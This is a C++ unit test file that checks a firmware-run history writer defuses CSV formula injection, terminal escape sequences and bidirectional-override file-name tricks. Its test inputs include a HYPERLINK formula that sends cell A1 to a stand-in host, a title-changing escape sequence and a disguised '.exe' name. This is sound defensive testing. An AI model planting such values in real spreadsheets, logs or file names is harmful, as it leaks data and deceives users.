// The history is opened by spreadsheets and read with `tail` in terminals: no text column may
// carry a formula or a control byte into either.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "record/RunRecord.h"

namespace {

// The row's fields, RFC 4180 unquoted.
std::vector<std::string> Fields(std::string row) {
    if (row.ends_with("\r\n")) row.resize(row.size() - 2);
    std::vector<std::string> fields(1);
    bool quoted = false;
    for (std::size_t i = 0; i < row.size(); ++i) {
        const char c = row[i];
        if (quoted && c == '"' && i + 1 < row.size() && row[i + 1] == '"') fields.back() += row[++i];
        else if (c == '"') quoted = !quoted;
        else if (!quoted && c == ',') fields.emplace_back();
        else fields.back() += c;
    }
    return fields;
}

struct Case {
    const char* what;
    std::string text;
    std::string field;
};

TEST(HistoryLine, TextColumnsCarryNeitherFormulasNorControlBytes) {
    const std::vector<Case> cases = {
        {"a formula", "=HYPERLINK(\"http://example.invalid/?\"&A1,\"click\")",
         "'=HYPERLINK(\"http://example.invalid/?\"&A1,\"click\")"},
        {"plus", "+SUM(1,2).bin", "'+SUM(1,2).bin"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(A1)", "'@SUM(A1)"},
        {"a tab first", "\t=1", "'\\x09=1"},
        {"a CR first", "\r=1", "'\\x0D=1"},
        {"terminal escapes", "1.07\x1b]0;owned\x07\xff", "1.07\\x1B]0;owned\\x07\\xFF"},
        {"a backslash", "a\\x41", "a\\x5Cx41"},
        {"UTF-8 stays readable", "\xce\xb1\xce\xb2\xce\xb3.bin", "\xce\xb1\xce\xb2\xce\xb3.bin"},
        {"an encoded C1 control", "fw\xc2\x9b.bin", "fw\\xC2\\x9B.bin"},
        // A right-to-left override would show "fw_gpj.exe" as "fw_exe.jpg".
        {"a bidirectional override", "fw_\xe2\x80\xaegpj.exe", "fw_\\xE2\\x80\\xAEgpj.exe"},
        {"a bidirectional isolate", "\xe2\x81\xa6x\xe2\x81\xa9", "\\xE2\\x81\\xA6x\\xE2\\x81\\xA9"},
        {"plain", "1.07", "1.07"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        RunRecord record;
        record.firmwareVersion = c.text;
        record.firmwareName = c.text;
        record.message = c.text;
        const std::vector<std::string> fields = Fields(HistoryLine(record));
        ASSERT_EQ(fields.size(), HistoryColumns().size());
        EXPECT_EQ(fields[5], c.field);
        EXPECT_EQ(fields[8], c.field);
        EXPECT_EQ(fields[14], c.field);
    }
}

// The reply comes from the device: every byte but printable ASCII as \xhh, as it always was,
// and a formula is disarmed there too.
TEST(HistoryLine, TheBootLoaderReplyKeepsItsFormAndIsDisarmed) {
    RunRecord record;
    record.bootLoaderReply = "=1+2";
    EXPECT_EQ(Fields(HistoryLine(record))[9], "'=1+2");
    record.bootLoaderReply = "KX-ZQT-1.05\r\xce";
    EXPECT_EQ(Fields(HistoryLine(record))[9], "KX-ZQT-1.05\\x0d\\xce");
}

TEST(HistoryLine, OnlyNamesThatTheProgramMakesAreTraceNames) {
    RunRecord record;
    record.startStamp = "2026-12-17_10-00-00";
    record.outcome = "no-page-response";
    EXPECT_TRUE(IsTraceFileName(TraceFileName(record)));
    EXPECT_TRUE(IsTraceFileName("2026-12-17_10-00-00_success_2.trace"));
    for (const char* other : {"notes.trace", "2026-12-17_10-00-00_.trace", "2026-12-17_10-00-00_success.trace.new",
                              "2026-12-17 10-00-00_success.trace", "2026-12-17_10-00-00_Success.trace"})
        EXPECT_FALSE(IsTraceFileName(other)) << other;
}

}  // namespace
